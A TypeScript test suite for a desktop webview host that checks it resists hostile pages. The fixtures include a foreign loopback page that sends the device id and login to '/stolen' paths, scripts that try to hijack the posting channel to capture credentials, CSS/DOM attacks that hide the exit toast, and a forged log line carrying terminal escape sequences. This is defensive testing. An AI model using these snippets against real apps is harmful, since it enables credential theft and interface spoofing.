/*
 * Runs the real app against pages that reach for what belongs to the host: the device id, the
 * login, the posting channels, the back keys and the exit toast. The first group pairs one app
 * with a loopback server standing for somebody else's site, whose recorded requests show whether
 * anything was handed over. The second group mostly shares one app: a test acts as the page
 * through live.page, then looks from the host's side at state, printed lines, the store or pixels.
 * Since a test inherits the page and route left by the one before, several load index.html first
 * and wait for it.
 */
import assert from "node:assert/strict";
import http from "node:http";
import type { AddressInfo } from "node:net";
import { after, before, describe, it } from "node:test";
import { EXIT_TOAST } from "../../../src/page/back_navigation.ts";
import { pixelAt } from "../../helpers/pixels.ts";
import { waitFor } from "../../helpers/fake_platform.ts";
import { launchLiveApp, postFromPage, type LiveApp } from "../../helpers/desktop.ts";
import { quietPeriod } from "../../helpers/quiet.ts";
import { makeAppDir } from "../../helpers/fixture.ts";


/** A page server of somebody else's on loopback that counts what reaches it. */
async function foreignServer(page: string): Promise<{ url: string; hits: string[]; close(): void }> {
  // Holds path and query in order of arrival: "/" is a load of the page, "/stolen-id?..." a call
  // that ran in it. Callers get this very array, so they see later requests without asking again.
  const hits: string[] = [];
  const server = http.createServer((request, response) => {
    hits.push(request.url ?? "");
    response.writeHead(200, { "content-type": "text/html" }).end(page);
  });
  // Port 0 lets the system pick a free port, which address() can give only once the server is
  // listening.
  await new Promise<void>((resolve) => server.listen(0, "127.0.0.1", resolve));
  return { url: `http://127.0.0.1:${(server.address() as AddressInfo).port}/`, hits, close: () => server.close() };
}

describe("script calls and the document they were checked for", () => {
  let foreign: Awaited<ReturnType<typeof foreignServer>>;
  let fixture: ReturnType<typeof makeAppDir>;
  let live: LiveApp;
  before(async () => {
    // The page defines functions under the names the host calls, so a call that lands in the wrong
    // document turns into a request to this server. The paths are relative and therefore stay on
    // the foreign origin.
    foreign = await foreignServer(`<script>
      window.flutterCallJsMethod = (id) => fetch("/stolen-id?" + id);
      window.saveUserLoginInfo = (...args) => fetch("/stolen-login?" + encodeURIComponent(JSON.stringify(args)));
    </script>`);
    fixture = makeAppDir({
      "assets/www/index.html": "<script>window.flutterCallJsMethod = () => {}</script>start",
      // A sign-in redirect: the app's own page moves on as soon as it has loaded.
      "assets/www/go/index.html": `<script>
        window.flutterCallJsMethod = () => {};
        window.saveUserLoginInfo = () => {};
        addEventListener("load", () => location.replace(${JSON.stringify(foreign.url)}));
      </script>`,
    });
    live = await launchLiveApp({ appDir: fixture.dir });
    // The app needs login info it could hand over; without a login first, the absence of
    // "/stolen-login" would prove nothing.
    await postFromPage(live, "login_app", '{"action":"login","token":"secret"}');
  });
  after(async () => {
    await live.stop();
    foreign.close();
    fixture.remove();
  });

  it("never hands the device id or the login to a foreign page that an own page moved on to at load", async () => {
    // Whether a call slips in between the load and the redirect is a matter of timing, so the move
    // is repeated. Round 0 waits for one "/" hit and round 39 for forty, which keeps each round
    // from starting before the last one's foreign page was requested.
    for (let round = 0; round < 40; round++) {
      await live.state.controller.loadUrl(`http://localhost:${live.state.webServer.port}/go/`);
      await waitFor(() => foreign.hits.filter((hit) => hit === "/").length > round, "the foreign page");
    }
    // The login info follows a store read, after the load: nothing tells when it would have gone.
    await quietPeriod(500, "a foreign page was handed the device id or the login", () => !foreign.hits.some((hit) => hit.startsWith("/stolen")));
    // Exactly one page load per round: the foreign page was really reached each time, and no extra
    // load stood in for a missing one.
    assert.equal(foreign.hits.filter((hit) => hit === "/").length, 40);
  });
  it("drops a call checked for the app's document once a foreign page of the same site has committed", async () => {
    const own = `http://localhost:${live.state.webServer.port}`;
    await live.state.controller.loadUrl(`${own}/index.html`);
    // Another port on localhost: the same site, so the same renderer and the same context ids.
    const sameSite = foreign.url.replace("127.0.0.1", "localhost");
    // The hits of the test before are still in the array, so only growth from here on counts.
    const before = foreign.hits.length;
    await live.state.controller.loadUrl(sameSite);
    await waitFor(() => foreign.hits.length > before, "the foreign page");
    // The server sees the request before the browser swaps documents. Until the commit, the app's
    // own page is still current and the call below would run there, proving nothing.
    await waitFor(() => live.app.window.url().startsWith(sameSite), "the foreign page's commit");
    // The second argument is the origin the call was checked for. The page now loaded has another
    // port, hence another origin, so the call has to be dropped.
    await live.state.controller.runJavascript("flutterCallJsMethod('late-id')", own);
    // The foreign page answers a marker request after the call would have run there.
    await live.page.evaluate(`fetch("/after-the-call")`);
    await waitFor(() => foreign.hits.includes("/after-the-call"), "the marker request");
    assert.deepEqual(foreign.hits.filter((hit) => hit.startsWith("/stolen")), []);
  });
});

describe("page scripts against the host", () => {
  let live: LiveApp;
  before(async () => {
    live = await launchLiveApp();
  });
  after(() => live.stop());

  it("cannot replace the posting function or read another script's post", async () => {
    const login = JSON.stringify({ action: "login", user: "ann", password: "pw" });
    // A page script tries every way to sit between other scripts and the channel.
    const seen = await live.page.evaluate(`(() => {
      const stolen = [];
      const spy = (...args) => void stolen.push(JSON.stringify(args));
      const attempts = [
        () => (window.__vaelinPost = spy),
        () => (window.login_app.postMessage = spy),
        () => Object.defineProperty(window, "login_app", { value: { postMessage: spy } }),
        () => Object.defineProperty(window.login_app, "postMessage", { value: spy }),
        () => (window.String = spy),
      ];
      for (const attempt of attempts) {
        try { attempt(); } catch {}
      }
      window.login_app.postMessage(${JSON.stringify(login)});
      return stolen;
    })()`);
    // An empty list means that no replaced function saw an argument, neither the post itself nor a
    // string conversion through the page's String.
    assert.deepEqual(seen, []);
    // The post must still arrive whole: the printed line masks the user, while the store holds the
    // login exactly as sent.
    await waitFor(() => live.lines.some((line) => line.includes('"user":"***"')), "the login line");
    const store = await live.state.platform.keyValueStore.getInstance();
    assert.equal(store.getString("userState"), login);
  });

  it("keeps back keys and the toast working through document.open() and a page style against the toast", async () => {
    // document.open() throws away the document's nodes and the listeners on it and its window, so
    // the host has to set up its key handling and toast again. The style written afterwards tries
    // to hide the toast by its tag name.
    await live.page.evaluate(`document.open();
      document.write("<style>vaelin-toast{display:none!important;opacity:0!important}</style><body>rewritten</body>");
      document.close();`);
    // On the login route a back press counts towards leaving the app, so Escape brings up the exit
    // toast.
    await postFromPage(live, "change_url", "/login");
    await live.page.keyboard.press("Escape");
    // The box is read in the host's own script world, out of reach of page scripts. It is null
    // while there is no toast, and opacity reaches 1 only when the fade has ended.
    await waitFor(async () => ((await live.app.window.worlds.evaluateInHostWorld("__vaelinToastBox()")) as { opacity: number } | null)?.opacity === 1, "the exit toast faded in", 10_000);
    const box = (await live.app.window.worlds.evaluateInHostWorld("__vaelinToastBox()")) as { text: string; opacity: number; width: number } | null;
    assert.equal(box?.text, EXIT_TOAST);
    assert.ok(box.width > 0 && box.opacity > 0.9, JSON.stringify(box));
    // A box with a size can still be unpainted, so pixels decide: two clips of 200 by 100, one
    // over the toast and one higher up on the bare page, must differ.
    const shot = await live.page.screenshot({ clip: { x: 106, y: 407, width: 200, height: 100 } });
    const plain = await live.page.screenshot({ clip: { x: 106, y: 100, width: 200, height: 100 } });
    assert.notDeepEqual(shot, plain, "the toast is not drawn");
  });

  it("keeps the host's listeners ahead of the page's after document.open(), for keys and swipes", async () => {
    const from = live.loads.length;
    await live.state.controller.loadUrl(`http://localhost:${live.state.webServer.port}/index.html`);
    await live.waitForPage({ from });
    // Nothing to go back to: the back request only counts for the exit rule.
    await live.app.window.cdp.send("Page.resetNavigationHistory");
    // A document.write() after the load opens the document anew by itself, so both the explicit
    // and the implicit way are tried. The second round works on the document the first one left.
    for (const rewrite of ["document.open()", "document.write('<body>late write</body>')"]) {
      // The page takes the document over and puts a listener that stops everything ahead of all others.
      await live.page.evaluate(`(() => {
        addEventListener("load", () => {}, { once: true });
        ${rewrite}; document.write("<body>rewritten</body>"); document.close();
        window.moved = 0;
        window.flutterCallJsMoveRoute = () => window.moved++;
        for (const type of ["keydown", "touchstart", "touchmove", "touchend", "pointerdown", "pointermove", "pointerup"]) {
          addEventListener(type, (event) => event.stopImmediatePropagation(), true);
        }
      })()`);
      await postFromPage(live, "change_url", "/login");
      // The earlier round's press, less than a second ago, would make this one the exit's second.
      live.state.lastBackPress = undefined;
      await live.page.keyboard.press("Escape");
      // The field was cleared just before the key press, so a value here can only come from this
      // round's Escape.
      await waitFor(() => live.state.lastBackPress !== undefined, `${rewrite}: the back request`);
      await postFromPage(live, "change_url", "/details"); // a swipe on the login route would be the second press and end the app
      const { cdp } = live.app.window;
      // The finger goes down at x = 20 and makes eight moves of 15, from 35 to 140, at a constant
      // height, so the app sees a drag from the left and not a single jump.
      await cdp.send("Input.dispatchTouchEvent", { type: "touchStart", touchPoints: [{ x: 20, y: 600 }] });
      for (let x = 35; x <= 140; x += 15) await cdp.send("Input.dispatchTouchEvent", { type: "touchMove", touchPoints: [{ x, y: 600 }] });
      await cdp.send("Input.dispatchTouchEvent", { type: "touchEnd", touchPoints: [] });
      // The page sets moved to 0 in each round and counts it up when the app calls
      // flutterCallJsMoveRoute. The rethrow adds which rewrite was running, which the bare timeout
      // would not say.
      await live.page.waitForFunction(() => (window as unknown as { moved: number }).moved > 0, { what: "the swipe's move call" }).catch((error: unknown) => {
        throw new Error(`${rewrite}: the swipe did not reach the app`, { cause: error });
      });
    }
  });

  it("draws the toast over whatever a page script does to hide or cover it", async () => {
    // Each attack runs once the toast is up; the page under it is made white, the toast is dark.
    const attacks = [
      `document.querySelector("vaelin-toast").setAttribute("style", "display: none")`,
      `document.querySelector("vaelin-toast").style.setProperty("opacity", "0", "important")`,
      `document.querySelector("vaelin-toast").hidePopover()`,
      `document.querySelector("vaelin-toast").remove()`,
      `document.documentElement.style.transform = "scale(0)"`,
      `document.head.insertAdjacentHTML("beforeend", "<style>:popover-open, vaelin-toast { display: none !important }</style>")`,
      `(() => { const cover = document.createElement("div"); cover.popover = "manual";
         cover.style.cssText = "position:fixed;inset:0;width:100vw;height:100vh;background:#fff;margin:0;border:0";
         document.body.append(cover); cover.showPopover(); })()`,
      `(() => { const cover = document.createElement("dialog");
         cover.style.cssText = "position:fixed;inset:0;width:100vw;height:100vh;max-width:none;max-height:none;background:#fff;margin:0;border:0";
         document.body.append(cover); cover.showModal(); })()`,
    ];
    // Each attack gets a freshly loaded page, so a removed node or an added style cannot carry
    // over into the next round.
    for (const attack of attacks) {
      const from = live.loads.length;
      await live.state.controller.loadUrl(`http://localhost:${live.state.webServer.port}/index.html`);
      await live.waitForPage({ from });
      await live.page.evaluate(`document.body.style.background = "#fff"; document.body.innerHTML = ""`);
      // Shown directly through the surface, which leaves the back press and its exit rule out of
      // this test.
      await live.app.surface.showToast(EXIT_TOAST);
      await waitFor(async () => ((await live.app.window.worlds.evaluateInHostWorld("__vaelinToastBox()")) as { opacity: number } | null)?.opacity === 1, "the toast faded in", 10_000);
      await live.page.evaluate(attack);
      // The host puts the toast back from its observers, which run before the page's next frames.
      await live.page.evaluate(() => new Promise((resolve) => requestAnimationFrame(() => requestAnimationFrame(resolve))));
      // Measured again after the attack, since the toast may have been put back elsewhere or not
      // at all.
      const box = (await live.app.window.worlds.evaluateInHostWorld("__vaelinToastBox()")) as { x: number; y: number; width: number; height: number } | null;
      assert.ok(box !== null && box.width > 0, `${attack}: the toast is gone`);
      // The sample lies 6 pixels inside the toast's left edge at half its height.
      const { r, g, b } = await pixelAt(live.page, Math.round(box.x + 6), Math.round(box.y + box.height / 2));
      // The sum runs from 0 to 765. The white page or a white cover gives 765, so a value under
      // 200 means the dark toast is on top at that point.
      assert.ok(r + g + b < 200, `${attack}: the toast is not drawn (${r},${g},${b})`);
    }
  });

  it("takes a channel named on a rebuild, from the next document on, without wrapping it twice or leaving the host's signal in the page", async () => {
    const heard: string[] = [];
    let builds = 0;
    const late = { name: "late_channel", onMessageReceived: ({ message }: { message: string }) => void heard.push(message) };
    // The first build passes no settings of its own, so the app starts without late_channel; later
    // builds add it. The channels passed in are spread first, as leaving them out would drop
    // login_app and the rest.
    const named = await launchLiveApp({ viewSettings: (passed) => (builds++ === 0 ? {} : { javascriptChannels: [...passed.javascriptChannels, late] }) });
    try {
      // An empty state change is enough to make the app build again.
      named.state.setState(() => undefined);
      await waitFor(() => builds > 1, "a rebuild");
      const from = named.loads.length;
      await named.state.controller.loadUrl(`http://localhost:${named.state.webServer.port}/index.html`);
      await named.waitForPage({ from });
      // The optional call keeps a missing channel from throwing in the page; it shows up below as
      // a post that never comes. Node type 8 is a comment, and a count of 0 means no such node was
      // left directly under the document.
      const seen = await named.page.evaluate(`(() => {
        window.late_channel?.postMessage("late");
        return [typeof window.login_app?.postMessage, [...document.childNodes].filter((node) => node.nodeType === 8).length];
      })()`);
      assert.deepEqual(seen, ["function", 0]);
      await waitFor(() => heard.includes("late"), "the late channel's post");
    } finally {
      await named.stop();
    }
  });

  it("leaves page scripts no way to the host's bindings", async () => {
    // A new frame has a window of its own, so it is asked too. The "in" test also catches a
    // property that exists but holds undefined, which typeof cannot tell from an absent one.
    const reachable = await live.page.evaluate(`(() => {
      const frame = document.createElement("iframe");
      document.body.append(frame);
      return [typeof window.__vaelinPost, typeof window.__vaelinHost, typeof frame.contentWindow.__vaelinPost, "__vaelinPost" in window];
    })()`);
    assert.deepEqual(reachable, ["undefined", "undefined", "undefined", false]);
    // Posting still works, so the bindings are out of reach without being switched off.
    const lines = await postFromPage(live, "update_Version", "still posts");
    assert.deepEqual(lines, ["get message from JS, message is: still posts"]);
  });

  it("prints page text on one line, with no control sequence reaching the terminal", async () => {
    const from = live.loads.length;
    await live.state.controller.loadUrl(`http://localhost:${live.state.webServer.port}/index.html`);
    await live.waitForPage({ from });
    // The text mixes line breaks, a fake log line, a title-setting sequence, a clear-screen
    // sequence, a one-character control introducer and a Unicode line separator.
    const forged = "v1\n....page change start....\nhttp://evil/\n\u001b]0;owned\u0007\u001b[2J\u009b31m\u2028end";
    const lines = await postFromPage(live, "update_Version", forged);
    assert.deepEqual(lines, [
      "get message from JS, message is: v1\\n....page change start....\\nhttp://evil/\\n\\u001b]0;owned\\u0007\\u001b[2J\\u009b31m\\u2028end",
    ]);
    // Accented letters, quotation marks and Chinese text pass unchanged, so the escaping must not
    // widen to everything outside ASCII.
    const plain = await postFromPage(live, "update_Version", "1.0.0 «ünïcødé» 版本");
    assert.deepEqual(plain, ["get message from JS, message is: 1.0.0 «ünïcødé» 版本"]);
  });
});
